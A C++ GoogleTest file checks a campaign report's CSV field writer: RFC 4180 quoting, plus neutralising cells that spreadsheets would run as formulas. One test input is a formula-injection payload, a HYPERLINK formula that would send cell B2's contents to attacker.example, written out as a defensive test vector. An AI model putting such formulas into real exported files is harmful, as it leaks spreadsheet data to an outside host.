/*
 * Compares what CsvField and CsvRecord return, byte for byte, with tables of expected text, first
 * for RFC 4180 quoting and then for cells that spreadsheets would run.
 */
#include "campaign/report_csv.h"

#include <gtest/gtest.h>

namespace pelterra::campaign {
namespace {

TEST(ReportCsvTest, FieldsAreQuotedExactlyWhereRfc4180AsksForIt) {
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"plain", "plain"},
      {"", ""},
      {"a,b", "\"a,b\""},
      {"say \"hi\"", "\"say \"\"hi\"\"\""},
      {"two\r\nlines", "\"two\r\nlines\""},
      {"lf\nonly", "\"lf\nonly\""},
      {" spaces kept ", " spaces kept "},
      {"caf\xC3\xA9", "caf\xC3\xA9"},
  };
  for (const auto& [text, field] : cases) EXPECT_EQ(CsvField(text), field) << text;
  // The empty last field leaves nothing between its comma and the CR LF.
  EXPECT_EQ(CsvRecord({"a", "b,c", ""}), "a,\"b,c\",\r\n");
}

// A cell that a spreadsheet would run as a formula reads as text: an apostrophe goes first.
TEST(ReportCsvTest, ACellThatASpreadsheetWouldRunIsWrittenAsText) {
  // Only the first character counts, so "a=1" and the date stay bare. A leading CR also needs
  // quotes, which go around the apostrophe; a leading tab needs none.
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"=HYPERLINK(\"http://attacker.example/?leak=\"&B2,\"Details\")",
       "\"'=HYPERLINK(\"\"http://attacker.example/?leak=\"\"&B2,\"\"Details\"\")\""},
      {"+1+2", "'+1+2"},
      {"-1+2", "'-1+2"},
      {"@SUM(1)", "'@SUM(1)"},
      {"\t=1", "'\t=1"},
      {"\r=1", "\"'\r=1\""},
      {"a=1", "a=1"},
      {"2026-12-18 14:02", "2026-12-18 14:02"},
  };
  for (const auto& [text, field] : cases) EXPECT_EQ(CsvField(text), field) << text;
}

}  // namespace
}  // namespace pelterra::campaign
